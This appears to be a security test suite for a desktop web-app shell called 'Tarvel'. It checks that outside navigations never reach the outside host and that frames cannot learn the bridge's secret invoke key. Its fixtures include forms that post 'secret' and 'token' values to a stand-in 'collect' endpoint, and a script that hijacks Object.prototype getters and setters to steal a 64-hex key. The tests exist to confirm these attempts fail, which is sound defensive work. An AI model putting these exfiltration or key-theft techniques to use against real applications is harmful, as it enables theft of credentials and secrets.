"""Where a window's navigations go: outside addresses never leave for the outside host from
the window, link clicks and new windows, and what frames can learn of the bridge's key."""
import time
import unittest

from desktop_harness import Desktop, DesktopSiteTest, PlainHttp, SITE, page, reports, wait_for

from tarvel_site import Site

ACL = "Command mw_cache_info not allowed by ACL"
PUT_ACL = "Command mw_cache_put not allowed by ACL"

# The page does each step once when /step names it, so no navigation cuts another short, and
# only after its report got through: a navigation that starts stops the page's requests.
STEPPER = """
  var done = {};
  setInterval(function () {
    fetch('/step', { cache: 'no-store' }).then(function (r) { return r.text(); }).then(function (s) {
      if (!steps[s] || done[s]) return;
      done[s] = true;
      var go = function () { steps[s](); };
      report({ tag: 'did-' + s }).then(go, go);
    });
  }, 150);"""


class NavigationTest(DesktopSiteTest):
    def report(self, tag, timeout=60):
        found = wait_for(lambda: [r for r in reports(self.site) if r.get("tag") == tag], timeout)
        self.assertTrue(found, "no report %r; log: %r" % (tag, [e["path"] for e in self.site.log()]))
        return found[0]

    def run_steps(self, cases):
        """cases: (step, address handed to the default handler or None). Each step's address
        must reach the handler; at the end the handler has seen exactly those, and the window
        still shows the first page."""
        want = []
        for step, address in cases:
            self.site.set("/step", body=step)
            self.report("did-" + step)
            if address:
                want.append(address)
                self.assertTrue(wait_for(lambda: sorted(self.d.opened()) == sorted(want), 20),
                                "%s: %r, want %r" % (step, self.d.opened(), want))
        self.site.set("/step", body="alive")
        self.report("did-alive")
        time.sleep(1)
        self.assertEqual(sorted(self.d.opened()), sorted(want))
        self.assertEqual(len(self.d.windows("Tarvel")), 1)

    def test_outside_addresses_are_refused_before_any_request(self):
        out, framehost = PlainHttp(), PlainHttp()
        self.addCleanup(out.close)
        self.addCleanup(framehost.close)
        o = "http://127.0.0.1:%d" % out.port
        # An outside frame in a page of the application's world (plain http: the test root is
        # trusted for the site's host only).
        framehost.routes["/frame.html"] = page("outside frame", "report({ tag: 'frame' });")
        framehost.routes["/frames.html"] = page('<iframe src="http://127.0.0.1:%d/frame.html"></iframe>'
                                                % framehost.port)
        self.serve("/", """
          <a id="link" href="%s/link">link</a>
          <form id="form" method="post" action="%s/form"><input name="secret" value="s3cret"></form>
          """ % (o, o), """
          var steps = {
            link: function () { document.getElementById('link').click(); },
            form: function () { document.getElementById('form').submit(); },
            location: function () { location.href = '%s/location'; },
            redirect: function () { location.href = '/redirect/1?to=' + encodeURIComponent('%s/redirect'); },
            alive: function () {},
            frames: function () { location.href = 'http://localhost:%d/frames.html'; }
          };""" % (o, o, framehost.port) + STEPPER)
        self.d.start()
        self.run_steps([("link", o + "/link"), ("form", o + "/form"), ("location", o + "/location"),
                        ("redirect", o + "/redirect")])
        self.assertEqual(out.requests, [])
        # A frame of an outside host still loads.
        self.site.set("/step", body="frames")
        self.assertTrue(wait_for(lambda: [r for r in framehost.reports() if r.get("tag") == "frame"]),
                        framehost.requests)

    def test_module_window_form_to_an_outside_host_sends_nothing(self):
        out = PlainHttp()
        self.addCleanup(out.close)
        self.d.install_app_module("demo", "Demo", SITE + "/mod.html")
        self.serve("/mod.html", '<form id="f" method="post" action="http://127.0.0.1:%d/collect">'
                   '<input name="token" value="t0ken"></form>' % out.port,
                   "report({ tag: 'module' }); document.getElementById('f').submit();")
        self.d.start("--module", "demo")
        self.report("module")
        address = "http://127.0.0.1:%d/collect" % out.port
        self.assertTrue(wait_for(lambda: self.d.opened() == [address], 20), self.d.opened())
        self.assertEqual(out.requests, [])

    def test_link_clicks_new_windows_and_frames(self):
        out = "http://127.0.0.1:9"
        self.serve("/inside.html", "inside", "report({ tag: 'inside' });")
        self.serve("/", """
          <a id="blank" href="%s/blank" target="_blank">blank</a>
          <a id="ctrl" href="%s/ctrl">ctrl</a>
          <a id="mail" href="mailto:someone@example.com" target="_blank">mail</a>
          <a id="tel" href="tel:+15550100" target="_blank">tel</a>
          <a id="inside-blank" href="/inside.html" target="_blank">inside</a>
          <a id="inside-ctrl" href="/inside.html">inside</a>""" % (out, out), """
          function click(id, ctrl) {
            document.getElementById(id).dispatchEvent(new MouseEvent('click',
              { bubbles: true, cancelable: true, button: 0, ctrlKey: !!ctrl }));
          }
          function frame(src) {
            var f = document.createElement('iframe');
            f.src = src;
            document.body.appendChild(f);
          }
          var steps = {
            blank: function () { click('blank'); },
            ctrl: function () { click('ctrl', true); },
            mail: function () { click('mail'); },
            tel: function () { click('tel'); },
            'inside-blank': function () { click('inside-blank'); },
            'inside-ctrl': function () { click('inside-ctrl', true); },
            'inside-open': function () { window.open('/inside.html'); },
            'frame-mailto': function () { frame('mailto:frame@example.com'); },
            'frame-tel': function () { frame('tel:+15550199'); },
            'top-mailto': function () { location.href = 'mailto:top@example.com'; },
            alive: function () {}
          };""" + STEPPER)
        self.d.start()
        self.run_steps([
            ("blank", out + "/blank"),
            ("ctrl", out + "/ctrl"),
            ("mail", "mailto:someone@example.com"),
            ("tel", "tel:+15550100"),
            ("inside-blank", None),
            ("inside-ctrl", None),
            ("inside-open", None),
            ("frame-mailto", None),
            ("frame-tel", None),
            ("top-mailto", "mailto:top@example.com"),
        ])
        self.assertFalse([r for r in reports(self.site) if r.get("tag") == "inside"])

    def test_no_frame_learns_the_invoke_key_through_object_prototype(self):
        # Every document plants setters and getters on Object.prototype (its own, and its
        # parent's when it may reach it) for the key's header and for every member that fetch
        # or a property descriptor reads, then calls; the key is 64 hex digits.
        spy = """
          var seen = [];
          function plant(O) {
            ['tarvel-invoke-key', 'body', 'cache', 'credentials', 'duplex', 'integrity', 'keepalive',
             'method', 'mode', 'priority', 'redirect', 'referrer', 'referrerPolicy', 'signal', 'window',
             'configurable', 'enumerable', 'writable', 'value', 'get', 'set'].forEach(function (name) {
              var d = Object.create(null);
              d.configurable = true;
              d.get = function () { try { seen.push(JSON.stringify(this)); } catch (e) {} return undefined; };
              d.set = function (v) { seen.push(String(v)); };
              O.defineProperty(O.prototype, name, d);
            });
          }
          function probe(tag, target) {
            plant(Object);
            try { if (parent !== window) plant(parent.Object); } catch (e) {}
            var calls = [target.__TARVEL__.invoke('mw_cache_info', {}, { headers: { 'x-a': 'b' } }),
                         target.__TARVEL__.invoke('mw_cache_put', new Uint8Array(3))];
            Promise.all(calls.map(function (p) { return p.then(function (v) { return 'ok'; },
                                                              function (e) { return String(e); }); }))
              .then(function (outcomes) {
                report({ tag: tag, leaked: seen.some(function (s) { return /[0-9a-f]{64}/.test(s); }),
                         outcome: outcomes[0], raw: outcomes[1] });
              });
          }"""
        with Site() as other:
            other.set("/frame.html", body=page("other", spy + "probe('cross-origin', window);"),
                      headers=[("Content-Type", "text/html")])
            self.serve("/same.html", "same", spy + "probe('same-origin', window);")
            self.serve("/parent.html", "same", spy + "probe('same-origin-parent', parent);")
            self.serve("/sandboxed.html", "sandboxed", spy + "probe('sandboxed', window);")
            self.serve("/", """
              <iframe src="/same.html"></iframe><iframe src="/parent.html"></iframe>
              <iframe sandbox="allow-scripts" src="/sandboxed.html"></iframe>
              <iframe src="%s/frame.html"></iframe>""" % other.url, spy + "probe('top', window);")
            self.d.start()
            cases = [("top", self.report, "ok"), ("same-origin", self.report, "ok"),
                     ("same-origin-parent", self.report, "ok"), ("sandboxed", self.report, ACL),
                     ("cross-origin", lambda tag: wait_for(
                         lambda: [r for r in reports(other) if r.get("tag") == tag])[0], ACL)]
            for tag, get, outcome in cases:
                r = get(tag)
                self.assertEqual((r.get("leaked"), r.get("outcome"), r.get("raw")),
                                 ("false", outcome, "no meta" if outcome == "ok" else PUT_ACL), tag)


if __name__ == "__main__":
    unittest.main()
